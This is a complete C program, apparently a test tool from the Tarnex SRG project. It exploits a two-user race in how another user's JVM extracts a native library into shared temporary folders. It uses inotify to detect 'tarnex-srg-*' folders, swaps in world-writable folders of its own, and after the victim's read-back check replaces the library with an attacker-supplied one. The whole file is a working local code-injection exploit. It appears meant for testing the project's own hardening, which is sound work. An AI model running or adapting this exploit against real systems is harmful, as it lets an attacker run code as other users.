/* SPDX-FileCopyrightText: 2026 The Tarnex SRG Authors
 * SPDX-License-Identifier: Apache-2.0
 *
 * The second user of the two-user race: watches folders that another user's
 * JVM extracts the native library into and tries, as fast as inotify tells
 * it, to make that JVM load PLANTED instead:
 *
 *   RaceAttacker PLANTED LIBRARY_NAME FOLDER...
 *
 * When a folder "tarnex-srg-*" appears in a watched FOLDER, it renames that
 * folder away and puts one of its own, of the same name and open to all, in
 * its place; where it may not (a sticky folder it does not own), it renames
 * FOLDER itself away instead and makes a new FOLDER of its own holding the
 * same name. Once the other user has written LIBRARY_NAME into one of its
 * folders and read it back (to check it), it replaces that file by a copy of
 * PLANTED. It runs until it is killed. */
#define _GNU_SOURCE
#include <errno.h>
#include <fcntl.h>
#include <limits.h>
#include <stdio.h>
#include <stdlib.h>
#include <string.h>
#include <sys/inotify.h>
#include <sys/stat.h>
#include <unistd.h>

enum { MAX_WATCHES = 4096 };

static int watcher;
static char* watched[MAX_WATCHES];      /* by watch descriptor: the folder */
static int planted_folder[MAX_WATCHES]; /* 1: one of its own extraction folders */
static const char* planted;
static const char* library_name;
static unsigned long swaps;

static void watch(const char* folder, int ours) {
  int wd = inotify_add_watch(watcher, folder, ours ? IN_CLOSE_NOWRITE : IN_CREATE | IN_ONLYDIR);
  if (wd < 0 || wd >= MAX_WATCHES) return;
  free(watched[wd]);
  watched[wd] = strdup(folder);
  planted_folder[wd] = ours;
}

/* `out` = a, b and c one after the other; false if that does not fit. */
static int join(char out[PATH_MAX], const char* a, const char* b, const char* c) {
  return snprintf(out, PATH_MAX, "%s%s%s", a, b, c) < PATH_MAX;
}

static void copy_file(const char* from, const char* to) {
  char buffer[65536];
  ssize_t n;
  int in = open(from, O_RDONLY);
  int out = open(to, O_WRONLY | O_CREAT | O_TRUNC, 0755);
  while (in >= 0 && out >= 0 && (n = read(in, buffer, sizeof buffer)) > 0) {
    if (write(out, buffer, (size_t)n) != n) break;
  }
  if (in >= 0) close(in);
  if (out >= 0) close(out);
}

/* A folder of its own named `path`, open to everyone, with a copy of the
 * planted library ready (a file of its own each time, so that each load runs
 * it anew), watched for the library's read-back. */
static void plant_folder(const char* path) {
  char spare[PATH_MAX];
  if (!join(spare, path, "/.planted", "") || mkdir(path, 0777) != 0) return;
  chmod(path, 0777);
  watch(path, 1);
  copy_file(planted, spare);
}

static void new_folder(const char* folder, const char* name) {
  char path[PATH_MAX];
  char away[PATH_MAX];
  char number[32];
  struct stat made;
  if (!join(path, folder, "/", name) || !join(away, path, ".gone", "")) return;
  /* Not the ones it makes itself. */
  if (lstat(path, &made) != 0 || made.st_uid == getuid()) return;
  if (rename(path, away) == 0) {
    plant_folder(path);
    return;
  }
  /* Not its own to move: move the folder that holds it, if that one is. */
  snprintf(number, sizeof number, ".gone%lu", ++swaps);
  if (!join(away, folder, number, "") || rename(folder, away) != 0) return;
  if (mkdir(folder, 01777) != 0) return;
  chmod(folder, 01777);
  watch(folder, 0);
  plant_folder(path);
}

static void library_read(const char* folder) {
  char spare[PATH_MAX];
  char target[PATH_MAX];
  if (join(spare, folder, "/.planted", "") && join(target, folder, "/", library_name))
    rename(spare, target);
}

int main(int argc, char** argv) {
  char events[65536] __attribute__((aligned(__alignof__(struct inotify_event))));
  if (argc < 4) {
    fprintf(stderr, "usage: RaceAttacker PLANTED LIBRARY_NAME FOLDER...\n");
    return 2;
  }
  planted = argv[1];
  library_name = argv[2];
  /* Polled without sleeping: waking up would take longer than the window. */
  watcher = inotify_init1(IN_NONBLOCK);
  if (watcher < 0) {
    perror("inotify_init1");
    return 1;
  }
  for (int i = 3; i < argc; i++)
    watch(argv[i], 0);
  for (;;) {
    ssize_t length = read(watcher, events, sizeof events);
    if (length <= 0) {
      if (errno == EAGAIN || errno == EINTR) continue;
      return 1;
    }
    for (char* p = events; p < events + length;) {
      const struct inotify_event* event = (const struct inotify_event*)p;
      p += sizeof *event + event->len;
      if (event->wd < 0 || event->wd >= MAX_WATCHES || watched[event->wd] == NULL) continue;
      if (planted_folder[event->wd]) {
        if (event->len > 0 && strcmp(event->name, library_name) == 0)
          library_read(watched[event->wd]);
      } else if ((event->mask & IN_ISDIR) && event->len > 0 &&
                 strncmp(event->name, "tarnex-srg-", 11) == 0 && !strstr(event->name, ".gone")) {
        new_folder(watched[event->wd], event->name);
      }
    }
  }
}
